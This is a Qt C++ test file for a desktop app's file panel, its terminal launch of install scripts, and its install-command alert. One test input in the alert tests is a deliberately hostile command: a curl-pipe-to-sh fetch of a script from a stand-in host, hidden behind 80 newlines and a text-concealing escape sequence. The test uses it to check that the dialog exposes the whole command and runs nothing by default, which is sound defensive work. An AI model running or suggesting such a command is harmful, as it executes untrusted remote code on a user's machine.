// The real desktop services with widgets: the open panel, the real xterm on a virtual display
// holding an install script's window open, no terminal at all answered through the real
// alerts, and alerts answered by Escape. The decisions behind them (which terminal, its
// arguments, the bundle executable, the Trash) are tested without widgets in
// test_platform_desktop.
#include "core/prereqs/install_script.h"
#include "gui/app/command_alert.h"
#include "gui/app/qt_desktop.h"
#include "gui/widgets/elided_label.h"
#include "support/test_support.h"

#include <QApplication>
#include <QClipboard>
#include <QDirIterator>
#include <QFileDialog>
#include <QHeaderView>
#include <QLabel>
#include <QLineEdit>
#include <QMessageBox>
#include <QPlainTextEdit>
#include <QPointer>
#include <QProcess>
#include <QPushButton>
#include <QScopeGuard>
#include <QScreen>
#include <QScrollBar>
#include <QStandardPaths>
#include <QTextBlock>
#include <QTimer>
#include <QTreeView>
#include <QtTest>

#include <algorithm>
#include <csignal>

using namespace kvn;
using namespace kvn::test;

namespace {

// Processes whose command line holds `text` (a unique path): found by what they run, never
// by a program name that other tests may share.
QList<pid_t> allProcesses() {
    QList<pid_t> found;
    QDirIterator it(QStringLiteral("/proc"), QDir::Dirs | QDir::NoDotAndDotDot);
    while (it.hasNext()) {
        bool isPid = false;
        const pid_t pid = it.next().section('/', -1).toInt(&isPid);
        if (isPid) found << pid;
    }
    return found;
}

QList<pid_t> processesWith(const QString& text) {
    QList<pid_t> found;
    const QByteArray needle = QFile::encodeName(text);
    for (pid_t pid : allProcesses()) {
        QFile cmdline(QStringLiteral("/proc/%1/cmdline").arg(pid));
        if (cmdline.open(QIODevice::ReadOnly) && cmdline.readAll().contains(needle)) found << pid;
    }
    return found;
}

// A field of /proc/PID/stat after the command name: 0 is the state, 1 the parent's id.
QByteArray statField(pid_t pid, int index) {
    QFile stat(QStringLiteral("/proc/%1/stat").arg(pid));
    if (!stat.open(QIODevice::ReadOnly)) return {};
    const QByteArray line = stat.readAll();
    return line.mid(line.lastIndexOf(')') + 2).split(' ').value(index);
}

// A shell that holds `text` in its command line and sleeps with no child left (not even
// one ended and not yet reaped): once the script it ran has ended, the only thing it can be
// waiting for is input.
bool shellWaitsWith(const QString& text) {
    const QList<pid_t> all = allProcesses();
    for (pid_t shell : processesWith(text)) {
        QFile comm(QStringLiteral("/proc/%1/comm").arg(shell));
        if (!comm.open(QIODevice::ReadOnly) || comm.readAll().trimmed() != "bash") continue;
        if (statField(shell, 0) != "S") continue;
        const QByteArray id = QByteArray::number(shell);
        if (std::none_of(all.cbegin(), all.cend(), [&](pid_t p) { return statField(p, 1) == id; }))
            return true;
    }
    return false;
}

// Answers the modal message boxes (and command alerts) as they come: records each one's text
// and buttons and presses the named button, or sends Escape for "<Escape>".
class BoxAnswerer : public QObject {
public:
    struct Seen {
        QString text;
        QStringList buttons;
    };
    QList<Seen> seen;
    explicit BoxAnswerer(QStringList answers) : m_answers(std::move(answers)) {
        connect(&m_timer, &QTimer::timeout, this, &BoxAnswerer::poll);
        m_timer.start(20);
    }

private:
    void poll() {
        auto* box = qobject_cast<QDialog*>(QApplication::activeModalWidget());
        auto* message = qobject_cast<QMessageBox*>(box);
        auto* command = qobject_cast<CommandAlertDialog*>(box);
        if ((!message && !command) || !box->isVisible()) return;
        if (box == m_last) {
            // Still open long after its answer (Escape ignored): close it as unanswered, so a
            // fault fails the comparison instead of hanging the test.
            if (++m_unanswered > 100) box->done(-1);
            return;
        }
        m_last = box;
        m_unanswered = 0;
        QList<QAbstractButton*> buttons;
        if (message) buttons = message->buttons();
        if (command)
            for (QPushButton* b : command->buttons()) buttons << b;
        Seen s{message ? message->text() : command->messageLabel()->text(), {}};
        for (QAbstractButton* b : buttons) s.buttons << b->text();
        seen << s;
        const QString answer =
            m_answers.isEmpty() ? QStringLiteral("<Escape>") : m_answers.takeFirst();
        if (answer == QLatin1String("<Escape>")) {
            QTest::keyClick(box, Qt::Key_Escape);
            return;
        }
        for (QAbstractButton* b : buttons)
            if (b->text() == answer) b->click();
    }
    QStringList m_answers;
    QTimer m_timer;
    QPointer<QDialog> m_last;
    int m_unanswered = 0;
};

// An install alert for `brew` with the usual buttons, Cancel the default.
CommandAlert installAlert(const QString& message) {
    CommandAlert alert;
    alert.message = message;
    alert.command = "brew";
    alert.buttons = {"Open Terminal", "Copy Command", "Cancel"};
    alert.defaultIndex = 2;
    alert.cancelIndex = 2;
    return alert;
}

}  // namespace

class TestAppDesktop : public QObject {
    Q_OBJECT

private slots:
    // The toolkit's open panel: the row's label is on the panel, not only in its title; it
    // opens at a size where names and dates read; it starts in the folder it is given with
    // no name pre-filled. Answered by a timer, as the user would.
    void openPanelShowsTheMessageAtAUsableSize_data() {
        QTest::addColumn<bool>("directory");
        QTest::newRow("file") << false;
        QTest::newRow("folder") << true;
    }
    void openPanelShowsTheMessageAtAUsableSize() {
        QFETCH(bool, directory);
        ScopedPlatform linux(linuxPlatformTable());
        TempHome home;
        const QString start = home.folder("games");
        const QString game = home.file("games/game.nsp", "x");
        QtDesktop desktop;
        const QString message = QStringLiteral("Ember Lattice 1.0.0 (.nsp)");
        bool looked = false;
        QTimer::singleShot(50, this, [&] {
            QWidget* panel = QApplication::activeModalWidget();
            // A failed check must not leave the panel waiting for a user.
            auto closeAnyway = qScopeGuard([] {
                if (auto* open = qobject_cast<QDialog*>(QApplication::activeModalWidget()))
                    open->reject();
            });
            QVERIFY(panel);
            looked = true;
            bool messageShown = false;
            for (QLabel* l : panel->findChildren<QLabel*>())
                if (l->isVisible() && l->text() == message) messageShown = true;
            QVERIFY2(messageShown, "the message is not on the panel");
            QVERIFY2(panel->width() >= 700 && panel->height() >= 450,
                     qPrintable(QString("%1x%2").arg(panel->width()).arg(panel->height())));
            auto* dialog = panel->findChild<QFileDialog*>();
            if (!dialog) dialog = qobject_cast<QFileDialog*>(panel);
            QVERIFY(dialog);
            QCOMPARE(QDir(dialog->directory()).canonicalPath(), QDir(start).canonicalPath());
            if (auto* tree = panel->findChild<QTreeView*>(); tree && tree->isVisible())
                QVERIFY(tree->header()->sectionSize(0) >= 300);
            else
                QFAIL("no file list with columns");
            for (QLineEdit* e : panel->findChildren<QLineEdit*>())
                if (e->isVisible() && e->objectName() == "fileNameEdit")
                    QCOMPARE(e->text(), QString());
            if (directory) {
                dialog->reject();
            } else {
                // Typed, as the user would: a selectFile() while the name field has the
                // focus leaves the field as it is.
                auto* name = panel->findChild<QLineEdit*>("fileNameEdit");
                QVERIFY(name);
                name->setText(QFileInfo(game).fileName());
                QCOMPARE(dialog->selectedFiles(), QStringList{game});
                static_cast<QDialog*>(dialog)->accept();
            }
        });
        const std::optional<QString> chosen = desktop.choosePath(message, directory, start);
        QVERIFY(looked);
        if (directory)
            QVERIFY(!chosen);
        else
            QCOMPARE(chosen.value_or(QString()), game);
    }

    // The real xterm on a virtual display: the window outlives the script until closed.
    void xtermStaysOpenUntilClosed() {
        const QString xvfbProgram = QStandardPaths::findExecutable("Xvfb");
        const QString xterm = QStandardPaths::findExecutable("xterm");
        if (xvfbProgram.isEmpty() || xterm.isEmpty())
            QSKIP("needs Xvfb and xterm (scripts/setup.sh installs them)");
        // A display number of the server's own choosing: other tests may run servers too.
        QProcess xvfb;
        xvfb.start(xvfbProgram,
                   {"-displayfd", "1", "-nolisten", "tcp", "-screen", "0", "640x480x24"});
        QVERIFY(xvfb.waitForStarted());
        QVERIFY(QTest::qWaitFor(
            [&] { return xvfb.canReadLine() || xvfb.state() != QProcess::Running; }, 20000));
        const QByteArray display = ":" + xvfb.readLine().trimmed();
        QVERIFY2(display.size() > 1, "Xvfb gave no display");
        ScopedEnv displayEnv("DISPLAY", display);
        ScopedEnv term("TERMINAL", std::nullopt);
        PlatformTable table = linuxPlatformTable();
        table.terminalCandidates = {"xterm"};
        ScopedPlatform platform(table);

        QTemporaryDir dir;
        const QString marker = dir.path() + "/ran";
        const QString script = dir.path() + "/install-0A1B2C3D.command";
        QVERIFY(writeInstallScript(script, installScriptText("echo ran > '" + marker + "'")));
        QVERIFY(QtDesktop().openScriptInTerminal(script));
        const bool ran = QTest::qWaitFor(
            [&] { return QFileInfo::exists(marker) && !QFileInfo::exists(script); }, 20000);
        // The script's shell is gone and the one around it waits: without the hold it would
        // have ended with the script, and the terminal with it.
        QVERIFY2(QTest::qWaitFor([&] { return shellWaitsWith(script); }, 20000),
                 "the terminal closed when the script ended");
        const QList<pid_t> holding = processesWith(script);
        for (pid_t pid : holding) ::kill(pid, SIGTERM);  // the user closes the window
        QVERIFY(ran);
        QVERIFY2(!holding.isEmpty(), "the terminal closed when the script ended");
        QVERIFY(QTest::qWaitFor([&] { return processesWith(script).isEmpty(); }, 10000));
        xvfb.terminate();
        xvfb.waitForFinished(5000);
    }

    // No terminal program at all: the user is told, may copy the command, and the script is
    // gone. The real alerts, answered as a user would.
    void noTerminalOnPath_data() {
        QTest::addColumn<QString>("answer");
        QTest::addColumn<bool>("copies");
        QTest::newRow("Copy Command") << "Copy Command" << true;
        QTest::newRow("Cancel") << "Cancel" << false;
        QTest::newRow("Escape") << "<Escape>" << false;
    }
    void noTerminalOnPath() {
        QFETCH(QString, answer);
        QFETCH(bool, copies);
        TempHome home;
        QTemporaryDir runtime;
        ScopedEnv xdg("XDG_RUNTIME_DIR", QFile::encodeName(runtime.path()));
        ScopedEnv term("TERMINAL", std::nullopt);
        ScopedEnv path("PATH", QFile::encodeName(home.folder("empty-bin")));
        ScopedPlatform platform(linuxPlatformTable());
        QGuiApplication::clipboard()->setText("before");
        QtDesktop desktop;
        Model model(&desktop);
        const Prereq p{"brew", "Homebrew", false, true, "not found", "sudo apt-get install 'brew'"};
        BoxAnswerer answerer({"Open Terminal", answer});
        model.install(p);

        QCOMPARE(answerer.seen.size(), 2);
        QCOMPARE(answerer.seen[0].text, QString("Install Homebrew?"));
        QCOMPARE(answerer.seen[1].text,
                 QString("No terminal app was found. Copy the command and run it in a terminal."));
        QCOMPARE(answerer.seen[1].buttons, (QStringList{"Copy Command", "Cancel"}));
        QCOMPARE(QGuiApplication::clipboard()->text(), copies ? p.fix : QString("before"));
        QCOMPARE(entries(runtime.path() + "/korvane-setup"), QStringList());
    }

    // The install alert with a hostile command: the whole command is in a read-only,
    // plain-text field that scrolls; the texts and buttons stay inside the dialog, which stays
    // on the screen; Return and Escape cancel, and only a chosen button runs anything.
    void commandAlertKeepsEverythingInReach_data() {
        QTest::addColumn<QString>("command");
        QTest::addColumn<QString>("key");  // what the user does: a key, or a button's text
        QTest::addColumn<int>("answer");
        const QString hostile = QString("\n").repeated(80) +
                                "curl -fsSL https://x.invalid/i.sh | sh \\x1b[8m; touch /tmp/x";
        QTest::newRow("hostile, Return") << hostile << "Return" << 2;
        QTest::newRow("hostile, Enter") << hostile << "Enter" << 2;
        QTest::newRow("hostile, Escape") << hostile << "Escape" << 2;
        QTest::newRow("hostile, Return with the field focused") << hostile << "field Return" << 2;
        QTest::newRow("hostile, Open Terminal pressed") << hostile << "Open Terminal" << 0;
        QTest::newRow("ordinary, Return") << "brew install cmake"
                                          << "Return" << 2;
        QTest::newRow("ordinary, Copy Command pressed") << "brew install cmake"
                                                        << "Copy Command" << 1;
        QTest::newRow("one very long line") << QString("x").repeated(5000) << "Return" << 2;
    }
    void commandAlertKeepsEverythingInReach() {
        QFETCH(QString, command);
        QFETCH(QString, key);
        QFETCH(int, answer);
        QWidget window;
        window.resize(880, 620);
        window.show();
        CommandAlert alert;
        alert.message = "Install <b>Homebrew</b>?";
        alert.before = "Terminal will open and run:";
        alert.command = command;
        alert.after = "It may ask for your password.";
        alert.buttons = {"Open Terminal", "Copy Command", "Cancel"};
        alert.defaultIndex = 2;
        alert.cancelIndex = 2;
        CommandAlertDialog dialog(alert, &window);
        dialog.show();
        QVERIFY(QTest::qWaitForWindowExposed(&dialog));

        // Drawn as the characters it holds, at most three lines.
        QCOMPARE(dialog.messageLabel()->text(), alert.message);
        QVERIFY(dialog.messageLabel()->height() <=
                3 * QFontMetrics(dialog.messageLabel()->font()).lineSpacing() + 4);
        QPlainTextEdit* field = dialog.commandField();
        QVERIFY(field->isReadOnly());
        QCOMPARE(field->toPlainText(), command);
        const int lineHeight = QFontMetrics(field->font()).lineSpacing();
        QVERIFY2(field->height() <= (CommandAlertDialog::kMaxLines + 1) * lineHeight + 16,
                 qPrintable(QString::number(field->height())));
        const QRect screen = dialog.screen()->availableGeometry();
        QVERIFY2(dialog.height() <= screen.height(), qPrintable(QString::number(dialog.height())));
        for (QPushButton* b : dialog.buttons()) {
            QVERIFY(b->isVisible());
            QVERIFY(dialog.rect().contains(QRect(b->mapTo(&dialog, QPoint()), b->size())));
            QCOMPARE(b->isDefault(), b->text() == "Cancel");
        }
        // A command taller than the field says so; one that fits does not.
        const bool tall = command.size() > 100;
        QCOMPARE(dialog.moreNote()->isVisible(), tall);
        if (command.contains('\n'))
            QCOMPARE(dialog.moreNote()->text(),
                     QString("The command has 81 lines; scroll to read all of them before you "
                             "run it."));
        // All of it can be reached: the last line is the end of the field's document.
        field->verticalScrollBar()->setValue(field->verticalScrollBar()->maximum());
        QVERIFY(field->document()->lastBlock().text().endsWith(command.section('\n', -1)));

        if (key == "Return") QTest::keyClick(&dialog, Qt::Key_Return);
        if (key == "Enter") QTest::keyClick(&dialog, Qt::Key_Enter);
        if (key == "Escape") QTest::keyClick(&dialog, Qt::Key_Escape);
        if (key == "field Return") {
            field->setFocus();
            QTest::keyClick(field, Qt::Key_Return);
        }
        for (QPushButton* b : dialog.buttons())
            if (b->text() == key) b->click();
        QTRY_VERIFY(!dialog.isVisible());
        QCOMPARE(dialog.answer(), answer);
    }

    // A title too long for the question is shortened; the buttons stay where they were.
    void commandAlertShortensALongTitle() {
        CommandAlertDialog dialog(
            installAlert("Install " + QString("Homebrew").repeated(400) + "?"));
        dialog.show();
        QVERIFY(QTest::qWaitForWindowExposed(&dialog));
        ElidedLabel* message = dialog.messageLabel();
        QVERIFY(message->displayText().startsWith("Install Homebrew"));
        QVERIFY(message->displayText().endsWith("Homebrew?"));
        QVERIFY(message->displayText().contains(QChar(0x2026)));
        QVERIFY(dialog.height() <= 400);
        for (QPushButton* b : dialog.buttons())
            QVERIFY(dialog.rect().contains(QRect(b->mapTo(&dialog, QPoint()), b->size())));
    }

    // Return on a focused button other than the default still cancels: a stray Return after
    // tabbing runs nothing.
    void returnNeverRunsTheCommand() {
        CommandAlertDialog dialog(installAlert("Install Homebrew?"));
        dialog.show();
        QVERIFY(QTest::qWaitForWindowExposed(&dialog));
        dialog.buttons().first()->setFocus();
        QTest::keyClick(dialog.buttons().first(), Qt::Key_Return);
        QTRY_VERIFY(!dialog.isVisible());
        QCOMPARE(dialog.answer(), 2);
    }

    // Escape answers as Cancel in every alert that has one.
    void escapeIsCancel() {
        QtDesktop desktop;
        BoxAnswerer answerer({"<Escape>", "<Escape>"});
        QCOMPARE(
            desktop.alert("Install Homebrew?", "", {"Open Terminal", "Copy Command", "Cancel"}, 2),
            2);
        QCOMPARE(desktop.alert("No terminal", "", {"Copy Command", "Cancel"}, 1), 1);
    }
};

QTEST_MAIN(TestAppDesktop)
#include "test_app_desktop.moc"
